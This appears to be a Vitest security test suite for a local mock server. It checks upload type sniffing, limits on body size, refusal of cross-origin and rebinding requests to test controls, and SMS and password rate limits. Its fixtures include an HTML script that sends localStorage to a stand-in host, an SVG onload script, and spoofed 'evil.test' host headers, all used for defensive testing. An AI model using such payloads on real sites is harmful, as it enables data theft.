// @vitest-environment node
// The local server as someone other than the app would use it: uploads that are not what they say, bodies
// too large or malformed, test controls driven from another origin or host name, and guessing at codes and
// passwords. Each is refused, and the server goes on answering.
import { mkdtempSync, readFileSync, writeFileSync } from 'node:fs'
import { connect } from 'node:net'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest'
import { startMockServer, type MockServer } from '../../mock-server/server'
import { mockControl, multipart, nodeHttp } from '../support/node-http'

const MB = 1 << 20
const PNG = readFileSync('mock-server/assets/wall/1.png')
const MP4 = readFileSync('mock-server/assets/video/sample.mp4')
const bytes = (...parts: Array<string | number[]>) => Buffer.concat(parts.map((p) => (typeof p === 'string' ? Buffer.from(p, 'latin1') : Buffer.from(p))))
const FILES = {
  png: PNG,
  jpeg: bytes([0xff, 0xd8, 0xff, 0xe0, 0, 0x10], 'JFIF\0'),
  gif: bytes('GIF89a', [1, 0, 1, 0, 0, 0, 0]),
  webp: bytes('RIFF', [24, 0, 0, 0], 'WEBPVP8 '),
  mp4: MP4,
  webm: bytes([0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 1, 0x42, 0x82, 0x84], 'webm', [0x42, 0x87]),
  mp3: bytes('ID3', [4, 0, 0, 0, 0, 0, 0]),
  aac: bytes([0xff, 0xf1, 0x50, 0x80, 0x02, 0x1f, 0xfc]),
  html: bytes('<!doctype html><script>fetch("//x.test/?"+JSON.stringify(localStorage))</script>'),
  svg: bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(document.domain)"/>'),
  pdf: bytes('%PDF-1.4\n'),
}

let server: MockServer
let token: string
const logs: string[] = []

beforeAll(async () => {
  // with an H5 build of one page, whose every other path falls back to it
  const build = mkdtempSync(join(tmpdir(), 'qv-build-'))
  writeFileSync(join(build, 'index.html'), '<!doctype html><title>app</title>')
  server = await startMockServer({ quiet: true, staticDir: build })
})
afterAll(() => server.close())
beforeEach(async () => {
  vi.spyOn(console, 'log').mockImplementation((...a) => void logs.push(a.join(' ')))
  vi.spyOn(console, 'error').mockImplementation((...a) => void logs.push(a.join(' ')))
  logs.length = 0
  await mockControl(server.url, 'reset', {})
  token = (await mockControl<{ token: string }>(server.url, 'session', { uid: 10001 })).token
})
afterEach(async () => {
  vi.useRealTimers()
  // Still answering, and nothing reached the console as a stack.
  expect(JSON.parse((await nodeHttp(`${server.url}/api/app/version`)).text).code).toBe(0)
  expect(logs.filter((l) => /\n\s+at /.test(l))).toEqual([])
})

const json = (r: { text: string }) => JSON.parse(r.text)

function upload(path: string, field: string, file: Buffer, type: string, fields: Record<string, string> = {}) {
  const { body, contentType } = multipart(fields, { field, name: `upload.${type.split('/')[1] ?? 'bin'}`, type, body: file })
  return nodeHttp(`${server.url}${path}`, { method: 'POST', headers: { accessToken: token, 'content-type': contentType }, body })
}

/**
 * A request written on a bare socket: the head, then the body in pieces until the server answers (as a
 * client does that goes on sending). The status and body of the answer.
 */
function raw(head: string, pieces: () => Iterable<Buffer>): Promise<{ status: number; body: string }> {
  return new Promise((resolve, reject) => {
    const { port } = new URL(server.url)
    const socket = connect(Number(port), '127.0.0.1')
    let answer = ''
    let answered = false
    socket.on('data', (d) => {
      answered = true
      answer += d.toString('utf8')
    })
    socket.on('error', () => undefined)
    socket.on('close', () => {
      const m = /^HTTP\/1\.1 (\d+)[^]*?\r\n\r\n([^]*)$/.exec(answer)
      if (!m) return reject(new Error(`no answer: ${answer.slice(0, 80)}`))
      // a chunked reply: the JSON is the line that starts with "{"
      resolve({ status: Number(m[1]), body: m[2].split('\r\n').find((l) => l.startsWith('{')) ?? m[2] })
    })
    socket.on('connect', async () => {
      socket.write(head.replace(/\n/g, '\r\n') + '\r\n')
      for (const piece of pieces()) {
        if (answered || socket.destroyed) break
        if (!socket.write(piece)) await new Promise((r) => socket.once('drain', r).once('close', r))
      }
    })
  })
}

function* chunked(total: number) {
  const piece = Buffer.concat([PNG, Buffer.alloc(MB - PNG.length)])
  for (let sent = 0; sent < total; sent += MB) yield Buffer.concat([Buffer.from(`${piece.length.toString(16)}\r\n`), piece, Buffer.from('\r\n')])
  yield Buffer.from('0\r\n\r\n')
}

const host = () => new URL(server.url).host

describe('uploads are what their bytes are', () => {
  it.each([
    // path, field, file, declared type, taken as (or refused)
    ['/api/synthesisImg', 'image', 'png', 'image/png', 'image/png'],
    ['/api/synthesisImg', 'image', 'jpeg', 'image/jpeg', 'image/jpeg'],
    ['/api/synthesisImg', 'image', 'gif', 'image/gif', 'image/gif'],
    ['/api/userAvatarUpload', 'image', 'webp', 'image/webp', 'image/webp'],
    ['/api/synthesisImg', 'image', 'png', 'text/html', 'image/png'], // the bytes decide, not the uploader
    ['/api/synthesisImg', 'image', 'html', 'image/png', '只能上传图片'],
    ['/api/synthesisImg', 'image', 'svg', 'image/svg+xml', '只能上传图片'],
    ['/api/synthesisImg', 'image', 'mp4', 'video/mp4', '只能上传图片'],
    ['/api/uploadFile?type=2', 'file', 'mp4', 'video/mp4', 'video/mp4'],
    ['/api/uploadFile?type=2', 'file', 'webm', 'video/webm', 'video/webm'],
    ['/api/uploadFile?type=2', 'file', 'html', 'video/mp4', '只能上传视频'],
    ['/api/uploadFile?type=2', 'file', 'png', 'image/png', '只能上传视频'],
  ] as const)('%s with %s bytes %s declared %s: %s', async (path, field, file, declared, expected) => {
    const reply = json(await upload(path, field, FILES[file], declared))
    if (!expected.includes('/')) return expect([reply.code, reply.msg]).toEqual([1, expected])
    expect(reply.code).toBe(0)
    const served = await nodeHttp(reply.data.url)
    expect([served.status, served.headers['content-type'], served.headers['x-content-type-options']]).toEqual([200, expected, 'nosniff'])
  })

  it('takes an SVG with a script on the sign-up picture call only as a refusal', async () => {
    const r = json(await upload('/api/uploadpic', 'image', FILES.svg, 'image/svg+xml', { storename: 'avatar_1' }))
    expect([r.code, r.msg]).toEqual([1, '只能上传图片'])
    expect(json(await upload('/api/uploadpic', 'image', PNG, 'image/png', { storename: 'avatar_1' })).code).toBe(0)
  })

  it.each([
    // file, declared type, served as (or refused)
    ['png', 'image/png', 'image/png'],
    ['mp4', 'video/mp4', 'video/mp4'],
    ['webm', 'audio/webm', 'audio/webm'], // a recording: the same container, with sound only
    ['webm', 'video/webm', 'video/webm'],
    ['mp3', 'audio/mpeg', 'audio/mpeg'],
    ['aac', 'audio/aac', 'audio/aac'],
    ['html', 'image/png', null],
    ['svg', 'image/svg+xml', null],
    ['pdf', 'application/pdf', null],
  ] as const)('chat media: %s declared %s is served as %s', async (file, declared, expected) => {
    const r = await upload('/im-media', 'file', FILES[file], declared)
    const reply = json(r)
    if (!expected) return expect([r.status, reply.errorCode !== 0, reply.errorMsg]).toEqual([400, true, '不支持的文件格式'])
    const served = await nodeHttp(reply.data.url)
    expect([served.headers['content-type'], served.headers['x-content-type-options']]).toEqual([expected, 'nosniff'])
  })
})

describe('attacks on the local server', () => {
  const boundary = 'qvbound'
  const picture = (length: string) => `POST /api/synthesisImg HTTP/1.1\nHost: ${host()}\naccessToken: ${token}\nContent-Type: multipart/form-data; boundary=${boundary}\n${length}\nConnection: close\n`

  it.each([
    ['a 60 MB picture by its Content-Length', () => picture(`Content-Length: ${60 * MB}`), () => [Buffer.alloc(MB)], 400, { code: 1, msg: '文件过大' }],
    ['a picture past 10 MB sent without a length', () => picture('Transfer-Encoding: chunked'), () => chunked(16 * MB), 400, { code: 1, msg: '文件过大' }],
    [
      'chat media past 50 MB by its Content-Length',
      () => `POST /im-media HTTP/1.1\nHost: ${host()}\naccessToken: ${token}\nContent-Type: multipart/form-data; boundary=${boundary}\nContent-Length: ${60 * MB}\nConnection: close\n`,
      () => [Buffer.alloc(MB)],
      400,
      { errorCode: 8004, errorMsg: '文件过大' },
    ],
    ['a JSON call with 5 MB of JSON', () => `POST /api/mobileLogin HTTP/1.1\nHost: ${host()}\nContent-Type: application/json\nContent-Length: ${5 * MB}\nConnection: close\n`, () => [Buffer.alloc(MB, 0x20)], 400, { code: 1, msg: '文件过大' }],
  ])('%s is refused before it is read whole', async (_, head, pieces, status, reply) => {
    const r = await raw(head(), pieces)
    expect([r.status, JSON.parse(r.body)]).toEqual([status, expect.objectContaining(reply)])
  })

  it.each([
    ['GET /%', () => nodeHttp(`${server.url}/%`), 404],
    ['GET /uploads/%', () => nodeHttp(`${server.url}/uploads/%`), 404],
    ['GET /uploads/emoji/%E0%A4%A', () => nodeHttp(`${server.url}/uploads/emoji/%E0%A4%A`), 404],
    ['GET /uploads/files/%', () => nodeHttp(`${server.url}/uploads/files/%`), 404],
    ['GET /pages/%zz', () => nodeHttp(`${server.url}/pages/%zz`), 404],
    ['GET /pages/login/login, the build as before', () => nodeHttp(`${server.url}/pages/login/login`), 200],
  ])('%s answers %i', async (_, send, status) => {
    expect((await send()).status).toBe(status)
  })

  it.each([
    ['malformed JSON', '/api/mobileLogin', 'application/json', '{"mobile": "138'],
    ['a JSON body to an upload', '/api/synthesisImg', 'application/json', '{"image": '],
    ['a malformed multipart body', '/api/synthesisImg', 'multipart/form-data; boundary=qv', '--qv\r\nContent-Disposition: form-data; name="image"; filename="a.png"\r\n\r\nno end'],
    ['a file sent to a call that takes none', '/api/mobileLogin', '', ''],
  ])('%s answers 400 with code 1 and a msg', async (_, path, type, text) => {
    const form = multipart({ mobile: '13800000001' }, { field: 'image', name: 'a.png', type: 'image/png', body: PNG })
    const r = await nodeHttp(`${server.url}${path}`, { method: 'POST', headers: { accessToken: token, 'content-type': type || form.contentType }, body: type ? text : form.body })
    expect([r.status, json(r)]).toEqual([400, { code: 1, msg: '请求格式错误', data: null }])
  })
})

describe('test controls', () => {
  const balance = async () => (await mockControl(server.url, 'member?uid=10001')).balance
  const setBalance = (headers: Record<string, string>, body = '{"uid":10001,"balance":999999}') =>
    nodeHttp(`${server.url}/__mock/member`, { method: 'POST', headers, body })

  it.each([
    // what another page could send: a no-cors POST of text or a form, or a page whose name was made to point here
    ['text from another origin', { 'content-type': 'text/plain;charset=UTF-8', origin: 'http://evil.test' }, 415],
    ['a form from another origin', { 'content-type': 'application/x-www-form-urlencoded', origin: 'http://evil.test' }, 415],
    ['no content type', {}, 415],
    ['JSON under another host name', { 'content-type': 'application/json', host: 'evil.test' }, 403],
    ['JSON under another host name with this port', { 'content-type': 'application/json', host: () => `rebind.test:${new URL(server.url).port}` }, 403],
  ])('refuse %s', async (_, headers, status) => {
    const before = await balance()
    const h = Object.fromEntries(Object.entries(headers).map(([k, v]) => [k, typeof v === 'function' ? v() : v]))
    expect((await setBalance(h)).status).toBe(status)
    expect(await balance()).toBe(before)
  })

  it('read nothing for another host name, and answer a preflight without CORS', async () => {
    const secrets = await nodeHttp(`${server.url}/__mock/secrets`, { headers: { host: 'evil.test' } })
    expect([secrets.status, secrets.text]).toEqual([403, 'forbidden'])
    const preflight = await nodeHttp(`${server.url}/__mock/member`, {
      method: 'OPTIONS',
      headers: { origin: 'http://evil.test', 'access-control-request-method': 'POST', 'access-control-request-headers': 'content-type' },
    })
    expect(preflight.headers['access-control-allow-origin']).toBeUndefined()
    // the server's own address still drives them, a GET without a body too
    expect((await setBalance({ 'content-type': 'application/json' })).status).toBe(200)
    expect(await balance()).toBe(999999)
  })

  it('are not there when the server runs without them, while the app is served', async () => {
    const demo = await startMockServer({ quiet: true, controls: false })
    try {
      for (const [path, method] of [['/__mock/secrets', 'GET'], ['/__mock/reset', 'POST'], ['/__mock/im/state', 'POST']]) {
        const r = await nodeHttp(`${demo.url}${path}`, { method, headers: { 'content-type': 'application/json' }, body: method === 'POST' ? '{}' : undefined })
        expect([path, r.status]).toEqual([path, 404])
      }
      expect(json(await nodeHttp(`${demo.url}/api/user/config`)).code).toBe(0)
    } finally {
      await demo.close()
    }
  })
})

describe('codes and passwords', () => {
  const MOBILE = '13800000001'
  const sendSms = async () => json(await nodeHttp(`${server.url}/api/sendSms?mobile=${MOBILE}&area_code=86`))
  const post = async (path: string, body: Record<string, unknown>) =>
    json(await nodeHttp(`${server.url}${path}`, { method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify(body) }))
  const smsSignIn = (code: string) => post('/api/mobileUnifyLogin', { mobile: MOBILE, code, area_code: '86' })
  const passwordSignIn = (password: string) => post('/api/mobileLogin', { mobile: MOBILE, password, area_code: '86' })
  const codeNow = async () => (await mockControl<{ code: string | null }>(server.url, `sms?mobile=${MOBILE}`)).code
  const wrong = (code: string) => String((Number(code) + 1) % 1000000).padStart(6, '0')
  const clock = () => {
    vi.useFakeTimers({ toFake: ['Date'], now: Date.now() })
    return (ms: number) => vi.setSystemTime(Date.now() + ms)
  }

  it('one code per number a minute; the reset control clears that', async () => {
    const later = clock()
    expect((await sendSms()).code).toBe(0)
    expect(await sendSms()).toMatchObject({ code: 1, msg: '验证码发送太频繁，请60秒后再试' })
    later(59_000)
    expect((await sendSms()).msg).toBe('验证码发送太频繁，请1秒后再试')
    later(1_000)
    expect((await sendSms()).code).toBe(0)
    await mockControl(server.url, 'reset', {})
    expect((await sendSms()).code).toBe(0)
  })

  it.each([
    // wrong tries first, minutes passed, then the right code
    [4, 0, { code: 0 }],
    [5, 0, { code: 1, msg: '验证码已失效，请重新获取' }],
    [2000, 0, { code: 1, msg: '验证码已失效，请重新获取' }],
    [0, 9.9, { code: 0 }],
    [0, 10, { code: 1, msg: '验证码已失效，请重新获取' }],
  ])('%i wrong codes, %s minutes later: the right one gives %j', async (tries, minutes, expected) => {
    const later = clock()
    await sendSms()
    const code = (await codeNow())!
    const replies = []
    for (let i = 0; i < tries; i++) replies.push((await smsSignIn(wrong(code))).msg)
    if (tries >= 5) expect(replies.slice(3, 6)).toEqual(['验证码错误', '验证码错误次数过多，请重新获取', ...(tries > 5 ? ['验证码已失效，请重新获取'] : [])])
    later(minutes * 60_000)
    expect(await smsSignIn(code)).toMatchObject(expected)
  })

  it('holds password sign-in for a minute after ten wrong passwords in a row, and says so', async () => {
    const later = clock()
    for (let i = 0; i < 9; i++) expect((await passwordSignIn('nope')).msg).toBe('账号或密码错误')
    expect((await passwordSignIn('pass10001')).code).toBe(0) // a right one starts the count again
    const replies = []
    for (let i = 0; i < 300; i++) replies.push((await passwordSignIn('nope')).msg)
    expect(replies.slice(8, 11)).toEqual(['账号或密码错误', '密码错误次数过多，请1分钟后再试或使用验证码登录', '密码错误次数过多，请1分钟后再试或使用验证码登录'])
    later(30_000)
    expect(await passwordSignIn('pass10001')).toMatchObject({ code: 1, msg: '密码错误次数过多，请1分钟后再试或使用验证码登录' })
    // another number is not held, and the SMS sign-in of this one still works
    expect((await post('/api/mobileLogin', { mobile: '13800000002', password: 'pass10002' })).code).toBe(0)
    await sendSms()
    expect((await smsSignIn((await codeNow())!)).code).toBe(0)
    later(60_000)
    expect((await passwordSignIn('pass10001')).code).toBe(0)
  })

  it('signs no one in with an empty password', async () => {
    const mobile = '13900000009'
    await nodeHttp(`${server.url}/api/sendSms?mobile=${mobile}`)
    const { code } = await mockControl<{ code: string }>(server.url, `sms?mobile=${mobile}`)
    // a phone binding makes a member without a password
    expect((await post('/api/userAuthsMobile', { mobile, code, aid: '1' })).code).toBe(0)
    expect(await post('/api/mobileLogin', { mobile, password: '' })).toMatchObject({ code: 1, msg: '账号或密码错误' })
  })
})
